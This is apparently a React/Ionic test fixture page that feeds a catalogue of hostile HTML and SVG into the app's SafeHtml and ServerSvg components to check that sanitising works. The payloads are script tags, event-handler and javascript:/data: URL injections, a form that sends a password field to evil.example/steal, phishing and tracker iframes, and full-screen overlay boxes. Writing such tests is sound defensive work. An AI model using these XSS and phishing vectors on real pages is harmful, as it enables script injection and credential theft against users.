import { useMemo } from 'react';
import { IonContent, IonFooter, IonPage } from '@ionic/react';
import { IonButton } from '@/core/view/ion/IonButton';
import { IonButtons } from '@/core/view/ion/IonButtons';
import { IonHeader } from '@/core/view/ion/IonHeader';
import { IonToolbar } from '@/core/view/ion/IonToolbar';
import { featureSettings } from '@/core/featureSettings';
import { browserAtom, FakeBrowser } from '@/core/platform/browser';
import { rootStore } from '@/core/store';
import { followLink, SafeHtml, type FramePolicy } from '@/core/view/html';
import { ServerSvg } from '@/core/view/serverSvg';

declare global {
  interface Window {
    /** Set by any payload that managed to run; must stay unset. */
    __htmlRan?: string[];
    __htmlLinks?: FakeBrowser;
    /** The page's own controls that a tap reached. */
    __chromeTaps?: string[];
  }
}

const ran = (what: string) => `(window.__htmlRan ??= []).push('${what}');alert('${what}')`;

/** Every way in the book of running code from server HTML, between markup that must show. */
const hostile = [
  '<h2 id="heading">Community news</h2>',
  '<p id="para">Plain <b>bold</b> and <i>italic</i> text.</p>',
  '<ul id="list"><li>one</li><li>two</li></ul>',
  '<table id="table"><tr><th>Unit</th><td>A-101</td></tr></table>',
  `<script>${ran('script')}</script>`,
  `<img id="bad-img" src="missing.png" onerror="${ran('onerror')}">`,
  `<svg onload="${ran('svg')}"><circle r="4"/></svg>`,
  `<a id="js" href=" JaVaScRiPt:${ran('href')}">javascript link</a>`,
  `<a id="data" href="data:text/html,<script>${ran('data')}</script>">data link</a>`,
  '<a id="web" href="https://www.example.com/story">web link</a>',
  `<p id="escaped">&lt;script&gt;${ran('escaped')}&lt;/script&gt;&lt;img src=x onerror="${ran('escaped-img')}"&gt;escaped</p>`,
  `<div style="background:url(javascript:${ran('style')})" onclick="${ran('click')}" id="clicky">tap me</div>`,
  '<form id="form" action="https://evil.example/steal"><input name="pw"><button>send</button></form>',
  '<iframe id="allowed" src="https://www.youtube.com/embed/abc123"></iframe>',
  '<iframe id="foreign" src="https://tracker.example/page"></iframe>',
  '<iframe id="evil" src="https://evil.example/embed"></iframe>',
  '<iframe id="phish" src="https://evil.example/phish?embed=1"></iframe>',
  `<object data="javascript:${ran('object')}"></object><embed src="javascript:${ran('embed')}">`,
  // Boxes that would borrow the app's own classes, or escape to cover the screen.
  '<div id="cover-page" class="ion-page">ion-page cover</div>',
  '<ion-content id="cover-content" class="ion-page"><p>ion-content cover</p></ion-content>',
  '<ion-modal is-open="true" class="show-modal"><div class="ion-page">ion-modal cover</div></ion-modal>',
  '<div id="cover-fixed" style="position:fixed;inset:0;z-index:2147483647;background:#c00">fixed cover</div>',
  '<div class="ion-content" style="position:sticky;top:0;z-index:99999">sticky cover</div>',
].join('');

// The pool icon of the sandbox, with a script and a handler that must not run.
const hostileSvg =
  `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 24 24" onload="${ran('svg-img')}">` +
  `<script>${ran('svg-img-script')}</script><circle cx="12" cy="12" r="9"/></svg>`;

const onLink = (href: string | undefined) => void followLink(href, ['web', 'email', 'phone']);

const chromeTap = (what: string) => () => void (window.__chromeTaps ??= []).push(what);

/** The markup between a header and a tab bar, as a screen of the app has them. */
function HostileHtml() {
  const frames = useMemo<FramePolicy>(() => ({ hosts: featureSettings().frameHosts }), []);
  return (
    <IonPage>
      <IonHeader>
        <IonToolbar>
          <IonButtons slot="start">
            <IonButton data-testid="chrome-back" onClick={chromeTap('back')}>
              Back
            </IonButton>
          </IonButtons>
        </IonToolbar>
      </IonHeader>
      <IonContent>
        <div style={{ padding: 16 }}>
          <SafeHtml html={hostile} unescape frames={frames} onLink={onLink} testId="hostile-html" />
          <ServerSvg svg={hostileSvg} label="Pool" />
        </div>
      </IonContent>
      <IonFooter>
        <IonToolbar>
          <IonButton data-testid="chrome-tab" onClick={chromeTap('tab')}>
            Tab
          </IonButton>
        </IonToolbar>
      </IonFooter>
    </IonPage>
  );
}

export const pages = {
  hostileHtml: () => {
    const browser = new FakeBrowser();
    window.__htmlLinks = browser;
    rootStore.set(browserAtom, browser);
    return <HostileHtml />;
  },
};
